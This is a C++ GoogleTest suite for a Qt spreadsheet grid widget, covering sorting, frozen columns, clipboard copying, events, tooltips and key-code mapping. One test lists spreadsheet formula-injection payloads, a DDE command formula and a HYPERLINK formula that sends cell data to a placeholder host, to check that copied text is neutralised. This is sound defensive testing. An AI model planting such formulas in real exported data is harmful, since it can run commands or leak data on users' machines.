// The grid on screen (offscreen): header clicks, frozen columns, the
// clipboard, its three events and text tips; and the key-code mapping.
#include "forms/KeyCodes.h"
#include "QtWait.h"
#include "spread/SpreadGrid.h"

#include <QApplication>
#include <QBrush>
#include <QClipboard>
#include <QHeaderView>
#include <QHelpEvent>
#include <QKeyEvent>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTest>
#include <QToolTip>
#include <gtest/gtest.h>

namespace {

// Fixture: a 4-column, 5-row grid shown at 400x300 before each test. Column 1 holds names in mixed
// case, column 2 numbers kept as text (they sort differently as text than by value), column 3 row
// labels, and column 4 stays empty.
class ShownGrid : public ::testing::Test
{
  protected:
    void SetUp() override
    {
        // The size is fixed so the header sections and the scroll ranges that later tests use have
        // a known room to lay out in.
        grid.resize(400, 300);
        grid.SetMaxCols(4);
        grid.SetMaxRows(5);
        const char* names[] = {"kim", "Lee", "park", "choi", "ahn"};
        const char* counts[] = {"10", "9", "100", "-1", "25"};
        // Grid rows count from 1 and SetText takes the column first; `r - 1` maps each row to its
        // 0-based array slot.
        for (int r = 1; r <= 5; ++r) {
            grid.SetText(1, r, names[r - 1]);
            grid.SetText(2, r, counts[r - 1]);
            grid.SetText(3, r, QStringLiteral("row%1").arg(r));
        }
        grid.show();
        // ASSERT inside SetUp stops the test here, because header positions and clicks mean
        // nothing until the window is exposed and laid out.
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&grid));
    }
    // Reads one column top to bottom and joins it with commas, so a whole row order is compared at
    // once; just after SetUp, column(1) is "kim,Lee,park,choi,ahn".
    QString column(int col) const
    {
        QStringList values;
        for (int r = 1; r <= grid.MaxRows(); ++r) {
            QString v;
            grid.GetText(col, r, v);
            values << v;
        }
        return values.join(',');
    }
    // `section` is the header's 0-based section, so section 0 is grid column 1. Positions are in
    // viewport coordinates, which is why the click goes to the header's viewport.
    void clickHeader(QHeaderView* header, int section)
    {
        const QPoint at(header->sectionViewportPosition(section) + header->sectionSize(section) / 2,
                        header->height() / 2);
        QTest::mouseClick(header->viewport(), Qt::LeftButton, {}, at);
    }
    // Builds the mouse event by hand so the button that changed and the buttons held are set
    // apart. A move reports NoButton as its button while `buttons` still holds LeftButton, as a
    // real drag does.
    void mouse(QWidget* target, QEvent::Type type, QPoint at, Qt::MouseButtons buttons)
    {
        QMouseEvent event(type, at, target->mapToGlobal(at),
                          type == QEvent::MouseMove ? Qt::NoButton : Qt::LeftButton, buttons, Qt::NoModifier);
        QApplication::sendEvent(target, &event);
    }
    // Drags the right border of `section` by `by` pixels: a press on the section's last pixel, a
    // move halfway, a move the rest of the way, then a release. For a section at 100 that is 80
    // wide and by 30, the press is at 179, the moves go to 194 and 209, and the release is at 209.
    void dragColumnBorder(QHeaderView* header, int section, int by)
    {
        const int border = header->sectionViewportPosition(section) + header->sectionSize(section) - 1;
        const int y = header->height() / 2;
        mouse(header->viewport(), QEvent::MouseButtonPress, {border, y}, Qt::LeftButton);
        mouse(header->viewport(), QEvent::MouseMove, {border + by / 2, y}, Qt::LeftButton);
        mouse(header->viewport(), QEvent::MouseMove, {border + by, y}, Qt::LeftButton);
        mouse(header->viewport(), QEvent::MouseButtonRelease, {border + by, y}, Qt::NoButton);
    }

    SpreadGrid grid;
};

// With UserColAction 0 a header click leaves the rows alone. With 1 it sorts on the clicked
// column, ignoring case for text and going by value for numbers. A second click on the same column
// reverses the order, and whole rows move together.
TEST_F(ShownGrid, HeaderClickSortsOnlyWhenAsked)
{
    clickHeader(grid.horizontalHeader(), 0);
    EXPECT_EQ(column(1), "kim,Lee,park,choi,ahn") << "UserColAction 0 leaves the rows alone";

    grid.SetUserColAction(1);
    clickHeader(grid.horizontalHeader(), 0);
    EXPECT_EQ(column(1), "ahn,choi,kim,Lee,park") << "text ignores case";
    clickHeader(grid.horizontalHeader(), 0);
    EXPECT_EQ(column(1), "park,Lee,kim,choi,ahn") << "a second click turns the order round";

    clickHeader(grid.horizontalHeader(), 1);
    // As text the order would be "-1,10,100,25,9"; by value it is -1, 9, 10, 25, 100.
    EXPECT_EQ(column(2), "-1,9,10,25,100") << "numbers sort by value";
    // The names follow their numbers: -1 is choi, 9 is Lee, 10 is kim, 25 is ahn and 100 is park.
    EXPECT_EQ(column(1), "choi,Lee,kim,ahn,park") << "whole rows move";
}

// Emptying the grid drops the sort indicator. After a refill, the first header click sorts
// ascending again rather than carrying on from the old descending state.
TEST_F(ShownGrid, ANewFillStartsTheHeaderClickAscendingAgain)
{
    grid.SetUserColAction(1);
    QHeaderView* header = grid.horizontalHeader();
    clickHeader(header, 0);
    clickHeader(header, 0);
    ASSERT_EQ(column(1), "park,Lee,kim,choi,ahn");
    ASSERT_TRUE(header->isSortIndicatorShown());
    ASSERT_EQ(header->sortIndicatorOrder(), Qt::DescendingOrder);

    // As a search fills it: emptied, refilled with redraw off.
    grid.SetMaxRows(0);
    EXPECT_FALSE(header->isSortIndicatorShown()) << "an empty grid is in no order";
    // The rows are refilled with redraw off, and the indicator must still be hidden once redraw is
    // back on.
    grid.SetReDraw(false);
    grid.SetMaxRows(3);
    const char* names[] = {"yoon", "bae", "moon"};
    for (int r = 1; r <= 3; ++r)
        grid.SetText(1, r, names[r - 1]);
    grid.SetReDraw(true);
    EXPECT_FALSE(header->isSortIndicatorShown());

    // Had the old descending state been kept, this click would give "yoon,moon,bae".
    clickHeader(header, 0);
    EXPECT_EQ(column(1), "bae,moon,yoon") << "the first click on the new rows sorts ascending";
    EXPECT_TRUE(header->isSortIndicatorShown());
    EXPECT_EQ(header->sortIndicatorOrder(), Qt::AscendingOrder);
}

// Colour and lock set on cells outside the 4x5 sheet, or with -1 as a coordinate, must not be
// stored. After the sheet grows to 8x10 those cells read back as defaults, and the sort in between
// still orders the rows.
TEST_F(ShownGrid, SettingsBeyondTheSheetAreNotKeptAndDoNotDisturbASort)
{
    // The grid reads this int with red in its low byte; a later test sees 0x0000ff come back as
    // QColor(255, 0, 0).
    constexpr int Red = 0x0000ff;
    const struct
    {
        int col, row;
    } beyond[] = {{1, 9}, {-1, 9}, {7, 2}, {7, -1}, {7, 9}};
    for (const auto& at : beyond) {
        grid.SetCol(at.col);
        grid.SetRow(at.row);
        grid.SetForeColor(Red);
        grid.SetLock(true);
    }
    // Sorting while those settings were given must still order column 1 as if they had never been
    // set.
    grid.sortRows(1, Qt::AscendingOrder);
    EXPECT_EQ(column(1), "ahn,choi,kim,Lee,park");

    grid.SetMaxCols(8);
    grid.SetMaxRows(10);
    for (const auto& at : beyond) {
        // A coordinate of -1 is read back at 1, so that SetCol and SetRow name one single cell.
        const int col = at.col < 0 ? 1 : at.col;
        const int row = at.row < 0 ? 1 : at.row;
        grid.SetCol(col);
        grid.SetRow(row);
        EXPECT_NE(grid.ForeColor(), Red) << col << "," << row;
        EXPECT_FALSE(grid.Lock()) << col << "," << row;
        // Model indexes are 0-based, so grid cell (col, row) is model index (row - 1, col - 1).
        EXPECT_FALSE(grid.model()->index(row - 1, col - 1).data(Qt::ForegroundRole).isValid());
    }
}

// Sorting column 1 ascending carries a cell's ForeColor, a row's hidden flag and the active cell
// along with their rows.
TEST_F(ShownGrid, ColoursHiddenRowsAndTheActiveCellMoveWithTheirRowsOnSort)
{
    grid.SetCol(1);
    grid.SetRow(1); // kim
    grid.SetForeColor(0x0000ff);
    grid.SetRow(3); // park
    grid.SetRowHidden(true);
    // SetActiveCell takes (col, row), so this is column 3 on Lee's row 2.
    grid.SetActiveCell(3, 2);             // Lee
    // Traced through the sort: kim moves from row 1 to 3, Lee from 2 to 4, and park from 3 to 5.
    grid.sortRows(1, Qt::AscendingOrder); // ahn, choi, kim, Lee, park

    QString name;
    grid.GetText(1, 3, name);
    EXPECT_EQ(name, "kim");
    // Model row 2 is grid row 3, where kim and its red colour now sit.
    EXPECT_EQ(grid.model()->index(2, 0).data(Qt::ForegroundRole).value<QBrush>().color(), QColor(255, 0, 0));
    EXPECT_FALSE(grid.model()->index(0, 0).data(Qt::ForegroundRole).isValid());
    EXPECT_TRUE(grid.isRowHidden(4)) << "park is now row 5";
    EXPECT_FALSE(grid.isRowHidden(2));
    EXPECT_EQ(grid.ActiveRow(), 4) << "Lee is now row 4";
    EXPECT_EQ(grid.ActiveCol(), 3);
}

// SetColsFrozen(4) shows a child table named "frozenColumns" that shows only columns 1 to 4 and is
// exactly as wide as they are. It ignores sideways scrolling and follows vertical scrolling. Width
// drags on it reach the grid, and SetColsFrozen(0) hides it again.
TEST_F(ShownGrid, FrozenColumnsStayInPlaceWhileTheGridScrollsSideways)
{
    grid.SetMaxCols(30);
    grid.SetMaxRows(300);
    grid.SetColsFrozen(4);
    auto* frozen = grid.findChild<QTableView*>("frozenColumns");
    ASSERT_NE(frozen, nullptr);
    ASSERT_TRUE(frozen->isVisible());
    int frozenWidth = 0;
    for (int c = 0; c < 4; ++c) {
        EXPECT_FALSE(frozen->isColumnHidden(c));
        frozenWidth += grid.columnWidth(c);
    }
    EXPECT_TRUE(frozen->isColumnHidden(4));
    EXPECT_EQ(frozen->width(), frozenWidth);

    grid.horizontalScrollBar()->setValue(grid.horizontalScrollBar()->maximum());
    ASSERT_GT(grid.horizontalScrollBar()->value(), 0);
    EXPECT_EQ(frozen->horizontalScrollBar()->value(), 0);
    EXPECT_EQ(frozen->geometry().left(), grid.viewport()->geometry().left());
    // Pixel x = 1 of the frozen table still falls in model column 0, so scrolling did not shift
    // it.
    EXPECT_EQ(frozen->columnAt(1), 0) << "column 1 still shows at the left";

    grid.SetTopRow(200);
    EXPECT_EQ(grid.TopRow(), 200);
    EXPECT_EQ(frozen->verticalScrollBar()->value(), grid.verticalScrollBar()->value());

    // A cell right of the frozen block is scrolled out from under it.
    grid.horizontalScrollBar()->setValue(grid.horizontalScrollBar()->maximum());
    // Column 5 is the first column outside the frozen block.
    grid.SetActiveCell(5, 200);
    // The cell's left edge at or beyond the frozen table's width means no part of it lies under
    // the frozen columns.
    EXPECT_GE(grid.visualRect(grid.currentIndex()).left(), frozen->width());

    // The operator's width change on a frozen column reaches the grid.
    QSignalSpy widths(&grid, &SpreadGrid::ColWidthChange);
    // Section 1 is grid column 2, which is why the signal reports 2.
    dragColumnBorder(frozen->horizontalHeader(), 1, 25);
    ASSERT_EQ(widths.count(), 1);
    EXPECT_EQ(widths[0][0].toInt(), 2);
    EXPECT_EQ(grid.columnWidth(1), frozen->columnWidth(1));

    grid.SetColsFrozen(0);
    EXPECT_FALSE(frozen->isVisible());
}

// In operation mode 5 several whole rows can be selected. Ctrl+C copies them with tabs between
// fields and a newline between rows, leaves out hidden columns, and writes number cells in their
// shown format.
TEST_F(ShownGrid, CtrlCCopiesTheSelectedRowsAsTabSeparatedText)
{
    grid.SetOperationMode(5); // rows, several at a time
    grid.SetCol(2);
    // Row -1 with column 2 gives the number type to the whole column, which is why row 4's "-1234"
    // is copied as "-1,234".
    grid.SetRow(-1);
    grid.SetCellType(SpreadGrid::CellTypeNumber);
    grid.SetTypeNumberDecPlaces(0);
    grid.SetTypeNumberShowSep(true);
    grid.SetText(2, 4, "-1234");
    grid.SetText(4, 4, "a\tb");
    grid.SetCol(3);
    grid.SetColHidden(true);
    grid.SetActiveCell(1, 2);
    // Model row 3 is grid row 4, added to the selection next to the active row 2.
    grid.selectionModel()->select(grid.model()->index(3, 0),
                                  QItemSelectionModel::Select | QItemSelectionModel::Rows);

    QTest::keyClick(&grid, Qt::Key_C, Qt::ControlModifier);
    // Traced: row 2 gives "Lee", "9", hidden column 3 skipped, an empty column 4, so "Lee\t9\t".
    // Row 4 gives "choi", "-1,234" and the quoted "a\tb".
    EXPECT_EQ(QApplication::clipboard()->text(), "Lee\t9\t\nchoi\t-1,234\t\"a\tb\"")
        << "hidden columns are left out; a field with a tab or quote is quoted";
}

// Copied text that a spreadsheet would run as a formula is pasted there as text; number
// cells stay numbers, and a number cell never carries anything but a number.
TEST_F(ShownGrid, CopiedTextThatLooksLikeAFormulaIsPastedAsText)
{
    grid.SetCol(2);
    grid.SetRow(-1);
    grid.SetCellType(SpreadGrid::CellTypeNumber);
    grid.SetTypeNumberDecPlaces(0);
    grid.SetTypeNumberShowSep(true);
    // Each case writes row 3 of a text column (1) or a number column (2) and copies that one cell.
    struct Case
    {
        const char* name;
        int col; // 1 text, 2 number
        QString text;
        QString copied;
    } cases[] = {
        {"hyperlink", 1, R"x(=HYPERLINK("http://x/?"&D2,"y"))x",
         R"x("'=HYPERLINK(""http://x/?""&D2,""y"")")x"},
        {"command", 1, "=cmd|'/c calc'!A1", "'=cmd|'/c calc'!A1"},
        {"plus", 1, "+1+1", "'+1+1"},
        {"minus", 1, "-2+3", "'-2+3"},
        {"at", 1, "@SUM(A1)", "'@SUM(A1)"},
        {"tab first", 1, "\tcalc", "\"'\tcalc\""},
        {"CR first", 1, "\rcalc", "\"'\rcalc\""},
        {"negative number as text", 1, "-5", "'-5"},
        {"equals sign inside", 1, "a=b", "a=b"},
        {"plain text", 1, "김철수", "김철수"},
        {"empty text", 1, "", ""},
        {"negative number", 2, "-5", "-5"},
        {"number with separators", 2, "-1234", "-1,234"},
        {"formula in a number cell", 2, "=1+1", ""},
        {"empty number", 2, "", ""},
    };
    // The rule the table traces: text that starts with =, +, -, @, a tab or a CR gets a leading
    // apostrophe. A field that then holds a quote, tab or CR is quoted with inner quotes doubled,
    // and a number cell given non-numeric text copies as empty.
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        grid.SetText(c.col, 3, c.text);
        grid.SetActiveCell(c.col, 3);
        QTest::keyClick(&grid, Qt::Key_C, Qt::ControlModifier);
        EXPECT_EQ(QApplication::clipboard()->text().toStdString(), c.copied.toStdString());
    }
}

// KeyDown passes the key code by reference; a handler that sets it to 0 stops the key from
// reaching the grid.
TEST_F(ShownGrid, KeyDownReportsCodeAndShiftAndMaySwallowTheKey)
{
    grid.SetOperationMode(3);
    grid.SetActiveCell(2, 2);
    QList<std::pair<int, int>> seen;
    int swallow = -1;
    // The slot takes `int&`, so its write to keyCode reaches the grid.
    QObject::connect(&grid, &SpreadGrid::KeyDown, [&](int& keyCode, int shift) {
        seen.append({keyCode, shift});
        if (keyCode == swallow)
            keyCode = 0;
    });

    // Ctrl+Shift+F reports Shift (16, shift 1), then Ctrl (17, shift 3), then F (70, shift 3). The
    // shift bits are 1 for Shift, 2 for Ctrl and 4 for Alt.
    QTest::keyClick(&grid, Qt::Key_F, Qt::ControlModifier | Qt::ShiftModifier);
    QTest::keyClick(&grid, Qt::Key_Down);
    EXPECT_EQ(grid.ActiveRow(), 3) << "a key nobody swallows reaches the grid";
    swallow = KeyCodes::Down;
    QTest::keyClick(&grid, Qt::Key_Down);
    EXPECT_EQ(grid.ActiveRow(), 3) << "a swallowed key does not";
    // The modifier keys report their own key-down first, as in the original control.
    const QList<std::pair<int, int>> expected = {{16, 1}, {17, 3}, {70, 3}, {40, 0}, {40, 0}};
    EXPECT_EQ(seen, expected);
}

// LeaveCell carries (old col, old row, new col, new row) for moves made by the program and by the
// keyboard alike.
TEST_F(ShownGrid, LeaveCellReportsTheOldAndNewCell)
{
    // Focus on show may already have made a cell current.
    const int startCol = grid.ActiveCol();
    const int startRow = grid.ActiveRow();
    // The spy starts after the start cell was recorded, so the first move is reported from
    // wherever focus had put the current cell.
    QSignalSpy leave(&grid, &SpreadGrid::LeaveCell);
    grid.SetActiveCell(2, 5);
    grid.SetActiveCell(3, 5);
    grid.setFocus();
    // Up moves from row 5 to row 4 in column 3.
    QTest::keyClick(&grid, Qt::Key_Up);
    ASSERT_EQ(leave.count(), 3);
    EXPECT_EQ(leave[0], (QList<QVariant>{startCol, startRow, 2, 5}));
    EXPECT_EQ(leave[1], (QList<QVariant>{2, 5, 3, 5}));
    EXPECT_EQ(leave[2], (QList<QVariant>{3, 5, 3, 4}));
}

// ColWidthChange comes only from an operator drag, once on release, with (first, last) column.
// SetColWidth from the program raises none.
TEST_F(ShownGrid, ColWidthChangeComesOnceWhenTheOperatorLetsGo)
{
    QSignalSpy widths(&grid, &SpreadGrid::ColWidthChange);
    // Widths are in units of the font's '0' advance, the unit the later one-pixel step relies on.
    grid.SetColWidth(3, 12); // the program's own widths are no event
    EXPECT_EQ(widths.count(), 0);
    const double before = grid.ColWidth(2);
    dragColumnBorder(grid.horizontalHeader(), 1, 30);
    ASSERT_EQ(widths.count(), 1);
    EXPECT_EQ(widths[0], (QList<QVariant>{2, 2}));
    EXPECT_GT(grid.ColWidth(2), before);
}

// A cell shows its text cut at its edge; the tip gives the whole text of a cut cell only, in
// the frozen columns as elsewhere. A double click on a column's right header border fits the
// column to the widest text among the rows in view, and counts as the operator's width change.
TEST_F(ShownGrid, CellTextCutTipAndFitToTheRowsInView)
{
    const QString longName = "a rather long user name that cannot fit";
    const QString longest = "a name in a row far below, longer than any in view";
    grid.SetMaxRows(60);
    grid.SetText(1, 2, longName);
    grid.SetText(1, 60, longest);
    grid.SetText(4, 3, longName);
    grid.SetColsFrozen(1);
    // Sends a tooltip help event to the center of the cell in the given view and returns the tip
    // shown, or an empty string when none appears.
    const auto tipOver = [&](QTableView* view, int col, int row) -> QString {
        // Hiding first keeps a tip left over from an earlier call from being read as this cell's
        // tip.
        QToolTip::hideText();
        const QRect rect = view->visualRect(view->model()->index(row - 1, col - 1));
        QHelpEvent event(QEvent::ToolTip, rect.center(), view->viewport()->mapToGlobal(rect.center()));
        QApplication::sendEvent(view->viewport(), &event);
        return QToolTip::isVisible() ? QToolTip::text() : QString();
    };
    auto* frozen = grid.findChild<QTableView*>("frozenColumns");
    ASSERT_TRUE(frozen);

    // Six '0' widths is narrower than longName, so columns 1 and 4 cut it.
    grid.SetColWidth(1, 6);
    grid.SetColWidth(4, 6);
    EXPECT_EQ(tipOver(frozen, 1, 2), "") << "TextTip 0: no tips";
    grid.SetTextTip(1);
    const struct
    {
        const char* name;
        QTableView* view;
        int col, row;
        QString tip;
    } cells[] = {
        {"fits", &grid, 2, 1, ""},
        {"empty", &grid, 4, 1, ""},
        {"cut", &grid, 4, 3, longName},
        {"cut in a frozen column", frozen, 1, 2, longName},
    };
    // The cut cell in a frozen column must be read through the frozen table, since that table's
    // cells are drawn over the grid's.
    for (const auto& c : cells) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(tipOver(c.view, c.col, c.row), c.tip);
    }

    QSignalSpy widths(&grid, &SpreadGrid::ColWidthChange);
    const struct
    {
        const char* name;
        QTableView* view;
        int col;
        int fitRow; // the widest text in view: it fits afterwards
    } fits[] = {
        {"frozen column", frozen, 1, 2},
        {"scrolling column", &grid, 4, 3},
    };
    // A double click on a section's right border fits that column, emits ColWidthChange(col, col)
    // once, and leaves the widest text in view just fitting.
    for (const auto& f : fits) {
        SCOPED_TRACE(f.name);
        widths.clear();
        QHeaderView* header = f.view->horizontalHeader();
        const QPoint border(header->sectionViewportPosition(f.col - 1) + header->sectionSize(f.col - 1) - 1,
                            header->height() / 2);
        QTest::mouseDClick(header->viewport(), Qt::LeftButton, {}, border);
        ASSERT_EQ(widths.count(), 1);
        EXPECT_EQ(widths[0], (QList<QVariant>{f.col, f.col}));
        EXPECT_EQ(tipOver(f.view, f.col, f.fitRow), "") << "the widest text in view fits";
        // Not wider than that text: one pixel less and it would be cut.
        grid.SetColWidth(f.col, grid.ColWidth(f.col) - 1.0 / QFontMetricsF(grid.font()).horizontalAdvance('0'));
        EXPECT_EQ(tipOver(f.view, f.col, f.fitRow), longName);
    }
    // The row far below was not in view when the column was fitted: its text is still cut.
    QHeaderView* header = frozen->horizontalHeader();
    QTest::mouseDClick(header->viewport(), Qt::LeftButton, {},
                       QPoint(header->sectionViewportPosition(0) + header->sectionSize(0) - 1, header->height() / 2));
    // Scrolling row 60 into view is needed before the mouse can hover over its cell.
    grid.SetActiveCell(1, 60);
    EXPECT_EQ(tipOver(frozen, 1, 60), longest);
    QToolTip::hideText();
}

// One row of the mapping table: a Qt key and its modifiers in, the expected key code and shift
// bits out.
struct KeyCase
{
    int qtKey;
    Qt::KeyboardModifiers modifiers;
    int keyCode;
    int shift;
};

// Modifiers map to 1 for Shift, 2 for Ctrl and 4 for Alt. A keypad digit maps apart from the
// top-row digit (keypad 5 gives 101). A shifted symbol gives its key's digit (Percent gives 53),
// and a key with no code gives 0.
TEST(KeyCodes, OneMappingFromQtKeysToVirtualKeyCodes)
{
    const KeyCase cases[] = {
        {Qt::Key_Return, {}, 13, 0},
        {Qt::Key_Enter, Qt::KeypadModifier, 13, 0},
        {Qt::Key_Escape, {}, 27, 0},
        {Qt::Key_F3, {}, 114, 0},
        {Qt::Key_F5, Qt::ShiftModifier, 116, 1},
        {Qt::Key_Up, {}, 38, 0},
        {Qt::Key_Down, {}, 40, 0},
        {Qt::Key_F, Qt::ControlModifier, 70, 2},
        {Qt::Key_F, Qt::ControlModifier | Qt::ShiftModifier, 70, 3},
        {Qt::Key_E, Qt::ControlModifier | Qt::AltModifier, 69, 6},
        {Qt::Key_W, Qt::ControlModifier, 87, 2},
        {Qt::Key_H, Qt::ControlModifier, 72, 2},
        {Qt::Key_5, {}, 53, 0},
        {Qt::Key_Percent, Qt::ShiftModifier, 53, 1},
        {Qt::Key_5, Qt::KeypadModifier, 101, 0},
        {Qt::Key_Backtab, Qt::ShiftModifier, 9, 1},
        {Qt::Key_Equal, {}, 187, 0},
        {Qt::Key_Hangul, {}, 21, 0},
        {Qt::Key_MediaPlay, {}, 0, 0},
    };
    for (const KeyCase& c : cases) {
        // Only the key and its modifiers are set on the event, so the mapping is shown to need no
        // text or native scan code.
        const QKeyEvent event(QEvent::KeyPress, c.qtKey, c.modifiers);
        const KeyCodes::KeyStroke stroke = KeyCodes::fromEvent(event);
        EXPECT_EQ(stroke.keyCode, c.keyCode) << "Qt key " << c.qtKey;
        EXPECT_EQ(stroke.shift, c.shift) << "Qt key " << c.qtKey;
    }
}

} // namespace
